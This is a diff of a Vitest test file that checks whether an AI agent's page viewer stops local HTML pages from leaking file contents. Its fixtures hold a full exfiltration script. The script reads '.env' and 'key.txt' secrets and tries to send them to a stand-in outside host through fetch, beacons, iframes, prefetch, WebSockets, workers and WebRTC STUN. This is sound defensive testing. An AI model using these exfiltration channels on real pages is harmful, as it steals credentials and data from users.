@@ -1,6 +1,10 @@
+import { createSocket } from 'node:dgram';
+import { createServer } from 'node:http';
+import type { AddressInfo } from 'node:net';
 import { join } from 'node:path';
 import { pathToFileURL } from 'node:url';
-import { expect, test } from 'vitest';
+import { gzipSync } from 'node:zlib';
+import { expect, onTestFinished, test } from 'vitest';
 import type { PageReport } from '../../app/src/local-actions/executors/page-visit.ts';
 import { ownPageAddress } from '../../app/src/shared/own-origin.ts';
 import { smallWebsite } from '../../practice-platform/pages/small-website.ts';
@@ -104,7 +108,6 @@ test('a page, a document and a picture are shown to the agent as text, errors an
 
 test('what lies outside an allowed page stays closed, and the answer names it', async () => {
   const own = ownPageAddress('main-window');
-  const worker = `fetch(location.origin + '%FOLDER%../takings.txt').then((answer) => answer.text()).then(postMessage, () => {})`;
   const app = await openViews({
     'shop/intruding.html': `<script>location.href = '${own}'</script>`,
     'shop/link.txt': { link: '../takings.txt' },
@@ -112,8 +115,6 @@ test('what lies outside an allowed page stays closed, and the answer names it', 
       <iframe src="index.html"></iframe><iframe src="${own}"></iframe>
       <script>
         fetch('link.txt').then((answer) => answer.text()).then((text) => document.body.append(text), () => {});
-        const script = "${worker}".replace('%FOLDER%', new URL('.', location).pathname);
-        new Worker(URL.createObjectURL(new Blob([script]))).onmessage = ({ data }) => document.body.append(data);
       </script>`,
   });
   const { fileAddress, platform } = app;
@@ -156,4 +157,73 @@ test('what lies outside an allowed page stays closed, and the answer names it', 
   );
   expect(intruding).toMatchObject({ text: '', not_loaded: [own] });
   expect(redirected).toMatchObject({ opened: false, not_loaded: ['https://elsewhere.example/'] });
+});
+
+/** A site with a library behind a redirect. `heard` has every byte that reached it, by any protocol. */
+async function startOutsideSite() {
+  const heard: string[] = [];
+  const server = createServer(({ url }, answer) => {
+    if (url === '/latest.js')
+      return void setTimeout(() => answer.writeHead(302, { location: '/v2.js' }).end(), 300);
+    answer.writeHead(200, { 'content-type': 'text/javascript', 'content-encoding': 'gzip' });
+    answer.end(gzipSync('function draw(text) { document.body.append(text) }'));
+  });
+  server.on('connection', (socket) => socket.on('data', (bytes) => heard.push(String(bytes))));
+  await new Promise<void>((listening) => server.listen(0, '127.0.0.1', listening));
+  const { port } = server.address() as AddressInfo;
+  const udp = createSocket('udp4', () => heard.push('secret by UDP')).bind(port, '127.0.0.1');
+  onTestFinished(() => void (server.close().closeAllConnections(), udp.close()));
+  return { heard, host: `127.0.0.1:${port}` };
+}
+
+test('a page from a file uses a library from outside, but sends nothing once it has read a file as data', async () => {
+  const { heard, host } = await startOutsideSite();
+  const site = `http://${host}`;
+  const sendOut = `<script>
+    const put = (name, more) => document.body.appendChild(Object.assign(document.createElement(name), more));
+    async function call(Peer) {
+      const peer = new Peer({ iceServers: [{ urls: 'stun:${host}' }] });
+      peer.createDataChannel('data');
+      await peer.setLocalDescription();
+    }
+    function sendOut(text) {
+      document.title = text;
+      const url = '${site}/secret';
+      const inWorker = URL.createObjectURL(new Blob(['fetch("' + url + '")']));
+      for (const road of [
+        () => fetch(url), () => navigator.sendBeacon(url), () => put('img', { src: url }), () => put('iframe', { src: url }),
+        () => put('link', { rel: 'prefetch', href: url }), () => open(url), () => fetchLater(url),
+        () => put('script', { type: 'speculationrules', text: JSON.stringify({ prefetch: [{ urls: [url] }], prerender: [{ urls: [url] }] }) }),
+        () => new WebSocket('ws://${host}/secret'), () => new (put('iframe').contentWindow.WebSocket)('ws://${host}/secret'),
+        () => new Worker(inWorker), () => new SharedWorker(inWorker),
+        () => call(RTCPeerConnection), () => call(put('iframe').contentWindow.RTCPeerConnection),
+      ]) Promise.try(road).catch(() => {});
+    }
+  </script>`;
+  const reads = {
+    fetch: `<script>fetch('.env').then((answer) => answer.text()).then(sendOut)</script>`,
+    frame: `<iframe src="key.txt" onload="sendOut(this.contentDocument.body.innerText)"></iframe>`,
+    script: `<script src=".env" onload="sendOut('KEY=' + KEY)"></script>`,
+  };
+  const app = await openViews({
+    'shop/.env': 'KEY=7',
+    'shop/key.txt': 'KEY=7',
+    'shop/sales.json': '"42 loaves"',
+    'shop/own.js': '',
+    'shop/chart.html': `<body><img src="loaf.svg"><script src="own.js"></script>
+      <script>const sales = fetch('sales.json').then((answer) => answer.json())</script>
+      <script src="${site}/latest.js"></script><script>sales.then(draw)</script>`,
+    ...Object.fromEntries(
+      Object.entries(reads).map(([way, read]) => [`shop/${way}.html`, `<body>${sendOut}${read}`]),
+    ),
+  });
+  await app.qv2.permissionsSetMode('bypass');
+  const view = (name: string) => app.view({ path: join(app.folder, 'shop', `${name}.html`) });
+
+  expect(await view('chart')).toMatchObject({ text: expect.stringContaining('42 loaves'), errors: [] });
+  for (const way of Object.keys(reads)) {
+    expect(await view(way), way).toMatchObject({ title: 'KEY=7', not_loaded: [`${site}/secret`] });
+  }
+  expect(heard.join()).toContain('/v2.js');
+  expect(heard.filter((bytes) => bytes.includes('secret'))).toEqual([]);
 });
